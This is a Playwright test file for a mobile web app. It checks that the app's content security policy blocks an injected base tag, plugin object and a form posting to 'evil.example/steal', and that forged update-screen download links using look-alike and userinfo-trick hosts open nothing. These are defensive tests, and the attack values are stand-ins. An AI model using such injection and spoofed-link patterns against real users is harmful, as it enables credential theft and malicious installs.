import { Page } from '@playwright/test';

import { DEMO_USER, expect, onScreen, test } from './fixtures';
import { openSignIn, signInWith } from './steps';

const POLICY =
  "default-src 'self'; img-src 'self' data: https:; style-src 'self' 'unsafe-inline'; script-src 'self'; base-uri 'self'; object-src 'none'; form-action 'self'";

/**
 * Collects every policy violation the page reports, across reloads: the browser's event and
 * its console note, since a violation inside a worker or before the app starts shows only there.
 */
async function watchViolations(page: Page): Promise<string[]> {
  const violations: string[] = [];
  await page.exposeBinding('reportPolicyViolation', (_source, text: string) => {
    violations.push(text);
  });
  await page.addInitScript(() => {
    const report = (window as unknown as { reportPolicyViolation(text: string): void }).reportPolicyViolation;
    document.addEventListener('securitypolicyviolation', (event) => {
      report(`${event.violatedDirective} blocked ${event.blockedURI || 'inline code'} in ${event.sourceFile}`);
    });
  });
  page.on('console', (message) => {
    if (/Content Security Policy/i.test(message.text())) {
      violations.push(message.text());
    }
  });
  return violations;
}

test.describe('content security policy', () => {
  test.beforeEach(async ({ context }) => {
    await context.grantPermissions(['geolocation']);
    await context.setGeolocation({ latitude: 19.076, longitude: 72.8777 });
  });

  test('the host page carries the policy as a header and a meta tag, and they agree', async ({ page }) => {
    const answer = await page.goto('/login');
    expect(answer?.headers()['content-security-policy']).toBe(POLICY);
    await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveAttribute('content', POLICY);
    // No inline script or handler is left for the policy to refuse.
    expect(await page.locator('script:not([src]), [onload], [onerror], [onclick]').count()).toBe(0);
  });

  test('a planted base address, plugin content and a form sent elsewhere are refused', async ({
    page,
    context,
    expectConsoleErrors,
  }) => {
    expectConsoleErrors(/Content Security Policy/);
    const outside: string[] = [];
    await context.route('https://evil.example/**', (route) => {
      outside.push(route.request().url());
      return route.fulfill({ contentType: 'text/html', body: '<p>outside</p>' });
    });
    const violations = await watchViolations(page);
    await page.goto('/login');
    await onScreen(page, 'app-login');

    await page.evaluate(() => {
      const base = document.createElement('base');
      base.href = 'https://evil.example/';
      document.head.prepend(base);
      const plugin = document.createElement('object');
      plugin.data = '/assets/images/logo-mark.svg';
      document.body.append(plugin);
      const form = document.createElement('form');
      form.method = 'post';
      form.action = 'https://evil.example/steal';
      document.body.append(form);
      form.submit();
    });

    // The header and the meta tag each enforce the policy, so each refusal is reported twice.
    const refused = () => [...new Set(violations.map((text) => /^(\S+) blocked/.exec(text)?.[1]).filter(Boolean))];
    await expect.poll(() => refused().sort()).toEqual(['base-uri', 'form-action', 'object-src']);
    expect(await page.evaluate(() => new URL(document.baseURI).origin)).toBe(new URL(page.url()).origin);
    // Read in the page: the refused form leaves Playwright waiting for a navigation that never ends.
    expect(await page.evaluate(() => [location.pathname, document.querySelectorAll('app-login').length])).toEqual([
      '/login',
      1,
    ]);
    expect(outside).toEqual([]);
  });

  test('sign-in and the home screen run under the policy without a violation, with the global styles applied', async ({
    page,
  }) => {
    const violations = await watchViolations(page);
    await openSignIn(page);
    await signInWith(page, DEMO_USER.mobile, DEMO_USER.password);
    await onScreen(page, 'app-dashboard');

    const countdown = page.locator('app-dashboard ion-card.match .countdown .figures').first();
    await expect(countdown).toHaveText(/^\d+:\d{2}:\d{2}:\d{2}$/);
    // The display font is declared by the global style sheet alone.
    await expect
      .poll(() =>
        page.evaluate(() =>
          [...document.fonts].some(
            (face) => face.family.replace(/"/g, '') === 'Digital dream' && face.status === 'loaded',
          ),
        ),
      )
      .toBe(true);
    const bar = page.locator('app-dashboard app-footer');
    await expect(bar).toBeVisible();
    const viewport = page.viewportSize();
    const box = await bar.boundingBox();
    expect(Math.round((box?.y ?? 0) + (box?.height ?? 0))).toBe(viewport?.height);

    expect(violations).toEqual([]);
  });
});

test.describe('a forged update screen', () => {
  const STORE_PAGE = 'https://play.google.com/store/apps/details?id=in.zelvora';
  const screen = (app_url: string) =>
    '/maintenance?response=' +
    encodeURIComponent(JSON.stringify({ status: 301, message: 'Install the new version now.', app_url }));

  test.beforeEach(async ({ context }) => {
    // Every outside page is answered here, so nothing leaves the machine even when one opens.
    await context.route(
      (address) => address.protocol === 'https:',
      (route) => route.fulfill({ contentType: 'text/html', body: '<p>outside</p>' }),
    );
  });

  for (const [name, forged] of [
    ['a page on another host', 'https://evil.example/zelvora.apk'],
    ['a look-alike of a store host', 'https://play.google.com.evil.example/store'],
    ['a store name as user name', 'https://play.google.com@evil.example/'],
  ]) {
    test(`opened from an outside link, its "Download Link" to ${name} opens nothing`, async ({ page, context }) => {
      const opened: string[] = [];
      context.on('page', (other) => opened.push(other.url()));
      await page.goto(screen(forged));
      await onScreen(page, 'app-maintenance');
      await expect(page.locator('app-maintenance ion-title')).toHaveText('Software Update');
      await page.getByRole('button', { name: 'Download Link' }).click();

      // The same screen then names a store page, as a history step would, and its link opens:
      // had the forged one opened, its page would have come first.
      await page.evaluate((address) => {
        history.pushState(null, '', address);
        dispatchEvent(new PopStateEvent('popstate'));
      }, screen(STORE_PAGE));
      await expect(page).toHaveURL(/play\.google\.com/);
      const popup = page.waitForEvent('popup');
      await page.getByRole('button', { name: 'Download Link' }).click();
      expect((await popup).url()).toBe(STORE_PAGE);
      expect(opened).toEqual([STORE_PAGE]);
      await expect(page.locator('app-maintenance .message')).toHaveText('Install the new version now.');
    });
  }
});
